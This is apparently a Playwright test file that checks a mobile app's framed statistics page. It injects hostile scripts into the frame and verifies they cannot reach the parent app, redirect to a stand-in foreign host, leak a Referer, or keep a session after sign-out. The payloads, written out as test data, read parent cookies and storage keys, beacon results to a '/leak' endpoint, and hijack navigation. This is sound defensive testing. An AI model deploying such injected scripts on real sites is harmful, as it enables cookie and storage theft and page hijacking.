/*
 * Runs browser checks on the framed statistics page after appending a script to its response on
 * the way to the browser. The interception has to be in place before the team page opens, because
 * the script runs as soon as the frame loads. Results are then read from two sides: the app's own
 * document, and the requests that reached the app's server or the foreign host. The last test adds
 * no script and follows the site's session cookie through sign-in and sign-out.
 */
import type { Locator, Page } from '@playwright/test';
import { expectNoSeriousA11yViolations } from './axe';
import { expect, test, type AppDriver } from './fixtures';

// A page of the site shown inside the app (the team statistics) carries a script someone slipped
// into it. It must not reach anything of the app, nor show another host's page inside it.

const foreign = 'http://foreign.test';

/**
 * Returns the tab's container, not the iframe, so callers can reach both the framed page and the
 * status message beside it.
 */
async function openTeamStats(app: AppDriver): Promise<Locator> {
  const groupId = app.server.liveMatch().groupId;
  // An unknown group and a group with fewer than two teams both give undefined, so the one error
  // below covers both.
  const team = app.server.groupSeason(groupId)?.teams[1];
  if (!team) throw new Error('no team');
  const page = await app.openTeam(team.id, groupId);
  await page.getByRole('tab', { name: 'Statistiche', exact: true }).click();
  return page.locator('[data-team-tab="Statistiche"]');
}

/** The statistics page of the site, served with `script` added to it. */
async function slipIn(page: Page, script: string): Promise<void> {
  // Matching on the path alone leaves the query free, so the page is caught for whichever team and
  // group it is asked.
  await page.route(
    (url) => url.pathname.includes('/Web/Views/TeamStats/'),
    async (route) => {
      // The real answer is fetched first and passed on with only its body changed, so the script
      // runs under the status and headers the server sent.
      const response = await route.fetch();
      // Without a closing body tag the page would pass unchanged. Sequences such as `$&` are
      // special in a replacement string, so a script given here must not contain them.
      const body = (await response.text()).replace('</body>', `<script>${script}</script></body>`);
      await route.fulfill({ response, body });
    },
  );
}

/** What the slipped-in script sent home to its own server, by "/leak?what=...". */
const leaks = (app: AppDriver, from = 0) => app.requests(from).filter((r) => r.path === 'leak').map((r) => r.query['what'] ?? '');

/**
 * Builds script text that reports one outcome, success or refusal. Evaluating the expression
 * inside `then` turns even an immediate throw into a rejection, so a SecurityError is sent as
 * "refused: SecurityError" instead of ending the script silently.
 */
const report = (expression: string) => `Promise.resolve().then(() => ${expression}).then((v) => String(v), (e) => 'refused: ' + e.name).then((v) => fetch('/leak?what=' + encodeURIComponent(v)));`;

/**
 * The comma expressions end in 'done', so an assignment that goes through is reported as well.
 */
const hostileScripts: ReadonlyArray<readonly [string, string]> = [
  ['sets a value on the app window', report(`(parent.__pwned = 'set by the frame', 'done')`)],
  ['draws on the app page', report(`parent.document.body.insertAdjacentHTML('beforeend', '<p id="pwned">preso</p>')`)],
  ['reads the app page', report(`parent.document.cookie + parent.document.title`)],
  ['lists the IndexedDB databases', report(`indexedDB.databases().then((list) => 'databases:' + list.map((d) => d.name).join(','))`)],
  ['reads the stored values', report(`'storage:' + Object.keys(localStorage).join(',')`)],
  ['steers the app page away', report(`(top.location.href = '${foreign}/presa', 'done')`)],
];

test.describe('a hostile script in a framed page of the site', () => {
  for (const [name, script] of hostileScripts) {
    test(`${name}: nothing of the app is reached`, async ({ app, page }) => {
      await slipIn(page, script);
      await app.launch({ theme: 'dark', signedIn: true });
      // Taken after launch, this count is where `leaks` starts reading, which keeps earlier
      // requests out of the result.
      const asked = app.requests().length;
      const appDatabases = await page.evaluate(async () => (await indexedDB.databases()).map((d) => d.name ?? ''));
      // With no database names the loop below would check nothing and still pass.
      expect(appDatabases.length).toBeGreaterThan(0);
      const stats = await openTeamStats(app);
      await expect(stats.frameLocator('iframe').locator('h1')).toHaveText('Statistiche squadra');
      // The checks that follow look for absence, so they mean something only once the script has
      // run and reported.
      await expect.poll(() => leaks(app, asked).length).toBeGreaterThan(0);
      const leaked = leaks(app, asked).join('\n');
      expect(await app.pwned()).toBeNull();
      await expect(page.locator('#pwned')).toHaveCount(0);
      // Covers the script that assigns `top.location`: the top page must still be on the app's
      // origin.
      expect(new URL(page.url()).origin).toBe(new URL(app.server.url).origin);
      for (const database of appDatabases) expect(leaked).not.toContain(database);
      // The test's own start script stores the consent in every frame; nothing else of the app's is there.
      const appKeys = await page.evaluate(() => Object.keys(localStorage).filter((key) => key !== 'CapacitorStorage.IABTCF_TCString'));
      for (const key of appKeys) expect(leaked).not.toContain(key);
      expect(leaked).not.toContain('Zolvane');
      await expect(app.route('/team')).toBeVisible();
    });
  }
});

test.describe('a framed page of the site steered to another host', () => {
  // The boolean says whether the site's page is expected back. The first script leaves a flag in
  // sessionStorage, so its second load stays put, while the others steer away again at each load.
  const steers: ReadonlyArray<readonly [string, string, boolean]> = [
    // Once: the site's page comes back; every time: the frame is left empty.
    ['by a script, once', `if (!sessionStorage.getItem('gone')) { sessionStorage.setItem('gone', '1'); location.href = '${foreign}/finta'; }`, true],
    ['by a script, at every load', `location.href = '${foreign}/finta';`, false],
    ['by a redirecting form', `const f = document.createElement('form'); f.action = '${foreign}/finta'; f.method = 'post'; document.body.append(f); f.submit();`, false],
    ['by a link the page taps itself', `const a = document.createElement('a'); a.href = '${foreign}/finta'; document.body.append(a); a.click();`, false],
  ];

  for (const [name, script, comesBack] of steers) {
    test(`${name} never shows the other host inside the app`, async ({ app, page, context }) => {
      const reached: string[] = [];
      // The foreign host is answered here, so any request that does get out is recorded without
      // needing a network.
      await context.route(`${foreign}/**`, async (route) => {
        reached.push(route.request().url());
        await route.fulfill({ contentType: 'text/html', body: '<h1>Altro sito</h1>' });
      });
      await slipIn(page, script);
      await app.launch({ theme: 'light' });
      const stats = await openTeamStats(app);
      const frame = stats.locator('iframe');
      // The content policy stops the other host's page before it is asked for.
      await page.waitForTimeout(2500);
      // Checked at once, an empty list would prove nothing; the pause above gives the script time
      // to steer, repeatedly if it does so at each load.
      expect(reached).toEqual([]);
      await expect(stats.frameLocator('iframe').getByText('Altro sito')).toHaveCount(0);
      if (comesBack) {
        await expect(stats.frameLocator('iframe').locator('h1')).toHaveText('Statistiche squadra');
        await expect(stats.getByRole('status')).toHaveCount(0);
      } else {
        await expect(frame).toHaveAttribute('src', 'about:blank');
        await expect(stats.getByRole('status')).toHaveText('Questa pagina non può essere mostrata nell’app');
      }
      // Holds for both outcomes: the view must not stay in its loading state after a stopped
      // navigation.
      await expect(stats.locator('[data-web-view]')).toHaveAttribute('aria-busy', 'false');
      await expectNoSeriousA11yViolations(page, 'main[data-route="/team"]');
      await page.screenshot({ path: `/tmp/shots/h39/steered-${name.replace(/\W+/g, '-')}.png` });
    });
  }

  test('a window the page opens on another host gets no Referer', async ({ app, page, context }) => {
    const referers: (string | undefined)[] = [];
    await context.route(`${foreign}/**`, async (route) => {
      referers.push(route.request().headers()['referer']);
      await route.fulfill({ contentType: 'text/html', body: '<h1>Altro sito</h1>' });
    });
    await slipIn(page, `window.open('${foreign}/finestra', '_blank');`);
    await app.launch({ theme: 'dark' });
    // The wait starts before the tab is opened, since the window could otherwise appear before
    // anyone listens for it.
    const popup = context.waitForEvent('page');
    await openTeamStats(app);
    await (await popup).waitForLoadState();
    // Exactly one request, without the header: an empty list would fail too, because the lengths
    // differ.
    expect(referers).toEqual([undefined]);
  });
});

test('sign-out ends the site session at once: the cookie is cleared and the server forgets it', async ({ app, page, context, server }) => {
  await app.launch({ theme: 'dark' });
  await app.signIn();
  const stats = await openTeamStats(app);
  await expect(stats.frameLocator('iframe').getByText(/^Accesso effettuato come/)).toBeVisible();
  // Read through the browser context, which also sees cookies that page scripts cannot.
  const cookie = (await context.cookies(server.siteUrl)).find((c) => c.name === 'zv_site');
  expect(cookie?.httpOnly).toBe(true);
  const address = `${server.siteUrl}Web/Views/TeamStats/TeamStats.php?team_id=1&round_id=${server.liveMatch().groupId}`;
  // Asks from the test process with the cookie value given by hand, so the answer depends on the
  // server's session and not on what the browser still holds.
  const signedInWith = async (value: string) => (await (await fetch(address, { headers: { Cookie: `zv_site=${value}` } })).text()).includes('Accesso effettuato come');
  // The same question must succeed before sign-out, or its failure afterwards would show nothing.
  expect(await signedInWith(cookie!.value)).toBe(true);
  await page.goBack();

  await app.openMenuEntry('Profilo utente');
  await app.route('/user').getByRole('button', { name: 'Logout' }).click();
  await page.getByRole('button', { name: 'OK' }).click();
  await expect(app.route('/user')).toHaveCount(0);
  // No page of the site opened since: the sign-out itself ended the session.
  await expect.poll(async () => (await context.cookies(server.siteUrl)).some((c) => c.name === 'zv_site')).toBe(false);
  // Replays the old value: deleting the browser's cookie would not be enough to pass this.
  expect(await signedInWith(cookie!.value)).toBe(false);
});
